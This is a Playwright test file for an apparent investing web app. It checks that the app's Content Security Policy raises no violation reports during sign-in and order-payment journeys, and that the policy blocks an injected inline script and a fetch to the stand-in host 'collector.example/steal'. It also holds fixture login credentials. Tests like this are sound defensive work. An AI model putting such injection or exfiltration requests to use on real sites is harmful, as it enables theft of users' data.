import type { Page } from '@playwright/test';
import { expect, test } from './fixtures';
import { answer, BSE, buyFromHolding, frame } from './orderFormSteps';
import { INVESTOR } from './ordersReportsSteps';
import { fillLogin, loginButton, openLogin } from './signInSteps';

/** Every report of the page's policy, in any frame: the page's own events and the engine's console lines. */
async function watchPolicy(page: Page): Promise<string[]> {
  const reports: string[] = [];
  page.on('console', (m) => {
    if (/Content Security Policy/i.test(m.text())) reports.push(m.text());
  });
  await page.exposeFunction('__policyReport', (line: string) => reports.push(line));
  await page.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (e) => {
      void (window as unknown as { __policyReport: (l: string) => Promise<void> }).__policyReport(`${e.effectiveDirective} ${e.blockedURI} ${e.sourceFile}:${e.lineNumber}:${e.columnNumber} ${e.sample}`);
    });
  });
  return reports;
}

const journeys: Array<[string, (page: Page) => Promise<void>]> = [
  [
    'sign-in, the home with its pictures and an article',
    async (page) => {
      await openLogin(page);
      await fillLogin(page, '9876543210', 'Invest@2024');
      await loginButton(page).click();
      await page.getByText('Skip for now >>').click();
      await expect(page.getByTestId('home')).toHaveAttribute('data-complete', 'true');
      await page.getByTestId('blog-tile').first().click();
      await expect(page.getByRole('img', { name: 'Units bought each month' })).toBeVisible();
    },
  ],
  [
    'an order and its payment page in the view',
    async (page) => {
      await buyFromHolding(page, INVESTOR, 'Nilgiri Small Cap Reg Gr', BSE);
      await page.getByRole('button', { name: 'Invest Now' }).click();
      await answer(page, 'Yes');
      // Through the bank's page, on a host of its own, to the back office's return page.
      await frame(page).getByRole('link', { name: 'Pay' }).click();
      await frame(page).getByRole('link', { name: 'Authorise' }).click();
      await expect(page.getByTestId('result-card')).toContainText('Lumpsum - Investment Successful');
    },
  ],
];

for (const [name, journey] of journeys) {
  test(`the page runs under its policy with nothing refused: ${name}`, async ({ page }) => {
    const reports = await watchPolicy(page);
    await journey(page);
    expect(reports).toEqual([]);
  });
}

test('the built page carries its policy, which refuses what the app never does', async ({ page }) => {
  const reports = await watchPolicy(page);
  await page.goto('/');
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  for (const directive of ["default-src 'self'", "img-src 'self' https: data: blob:", "media-src 'self' blob: https:", "connect-src 'self';", "object-src 'none'", "base-uri 'none'"]) {
    expect(policy).toContain(directive);
  }
  // An injected inline script does not run, and a request to a host the build does not call is not sent.
  const ran = await page.evaluate(async () => {
    const s = document.createElement('script');
    s.textContent = 'window.__injected = true';
    document.head.append(s);
    const sent = await fetch('https://collector.example/steal').then(
      () => true,
      () => false,
    );
    return { script: (window as unknown as { __injected?: boolean }).__injected === true, sent };
  });
  expect(ran).toEqual({ script: false, sent: false });
  await expect.poll(() => reports.some((r) => r.startsWith('script-src'))).toBe(true);
  await expect.poll(() => reports.some((r) => r.startsWith('connect-src'))).toBe(true);
});
